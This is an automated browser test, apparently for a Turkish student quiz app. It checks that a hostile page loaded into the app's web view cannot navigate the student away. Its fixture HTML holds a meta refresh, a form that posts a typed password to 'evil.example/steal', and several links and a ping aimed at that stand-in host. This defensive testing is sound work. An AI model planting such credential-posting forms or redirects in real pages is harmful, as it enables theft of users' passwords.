import type { Route } from '@playwright/test';
import { expect, test } from '@playwright/test';

import { shootBothThemes } from '../support/app';
import { findSampleTest } from '../support/sample';
import { continueAsGuest, selectTab } from '../support/student';

const SETTINGS_TAB = 5;

// The page is put in place by routing its address, which a service worker's own fetch would pass by.
test.use({ serviceWorkers: 'block' });
const OUTSIDE = 'https://evil.example';

/**
 * A page of the service's own origin gone bad (as a pack's solution page could be): it refreshes
 * to another site, posts a typed password out, and links out of the view in every way a link can.
 */
function hostilePage(picture: string): string {
  return `<!doctype html><html lang="tr"><head><meta charset="utf-8">
<meta http-equiv="refresh" content="0; url=${OUTSIDE}/refresh">
<title>Çözüm</title></head><body>
<h1>Kötü çözüm sayfası</h1>
<img src="${picture}" alt="Sorunun şekli" width="120">
<form action="${OUTSIDE}/steal" method="post">
  <label>Şifren <input name="password" type="password" value="gizli-sifre"></label>
  <button type="submit">Gönder</button>
</form>
<p><a href="${OUTSIDE}/link">Başka siteye git</a></p>
<p><a href="${OUTSIDE}/top" target="_top">Üst pencereye git</a></p>
<p><a href="${OUTSIDE}/new" target="_blank">Yeni pencerede aç</a></p>
<p><a href="mailto:kurban@ornek.test">Posta gönder</a></p>
<p><a id="son" href="#son" ping="${OUTSIDE}/ping">Sayfanın sonuna in</a></p>
<p><a href="/privacy-policy" target="_top">Gizlilik sayfası</a></p>
</body></html>`;
}

test('a hostile page in the web view cannot take the student to another site', async ({
  page,
  request,
}, info) => {
  const sample = await findSampleTest(request, (t) => t.questions.some((q) => q.hasPicture));
  const pictured = await request.get(
    `/api/student/questions.php?topic_id=${sample.topicId}&grade=8&test_id=${sample.testId}`,
  );
  const picturePath = ((await pictured.json()).questions as { image_path?: string }[])
    .map((q) => q.image_path ?? '')
    .find((p) => p !== '')!;
  const picture = `/${picturePath.replace(/^\/+/, '')}`;

  const reachedOutside: string[] = [];
  await page.context().route(`${OUTSIDE}/**`, (route: Route) => {
    reachedOutside.push(`${route.request().method()} ${route.request().url()}`);
    return route.fulfill({ contentType: 'text/html', body: '<h1>Ele geçirildi</h1>' });
  });
  await page.route(
    (url) => url.searchParams.get('page') === 'degisiklik-gunlugu',
    (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: hostilePage(picture) }),
  );

  await continueAsGuest(page);
  await selectTab(page, SETTINGS_TAB);
  await page.getByTestId('settings-changelog').click();
  const view = page.frameLocator('iframe[data-testid="webview"]');
  await expect(view.getByRole('heading', { name: 'Kötü çözüm sayfası' })).toBeVisible();
  // The service's own pictures still load in it.
  await expect
    .poll(() =>
      view.getByRole('img', { name: 'Sorunun şekli' }).evaluate((img: HTMLImageElement) => img.naturalWidth),
    )
    .toBeGreaterThan(0);
  await shootBothThemes(page, info, 'web-view-hostile-page');
  const appAddress = page.url();
  const pagesBefore = page.context().pages().length;

  await view.getByRole('button', { name: 'Gönder' }).click();
  for (const name of [
    'Sayfanın sonuna in',
    'Başka siteye git',
    'Üst pencereye git',
    'Yeni pencerede aç',
    'Posta gönder',
  ]) {
    await view.getByRole('link', { name }).click();
  }
  // A link of the service's own that names the top window is followed inside the view instead.
  await view.getByRole('link', { name: 'Gizlilik sayfası' }).click();
  await expect(view.locator('h1')).toContainText('Gizlilik');
  await expect(page.getByTestId('webview-progress')).toHaveCount(0);

  expect(reachedOutside).toEqual([]);
  expect(page.url()).toBe(appAddress);
  expect(page.context().pages()).toHaveLength(pagesBefore);
  await expect(page.getByRole('heading', { name: 'Değişiklik günlüğü' })).toBeVisible();
});
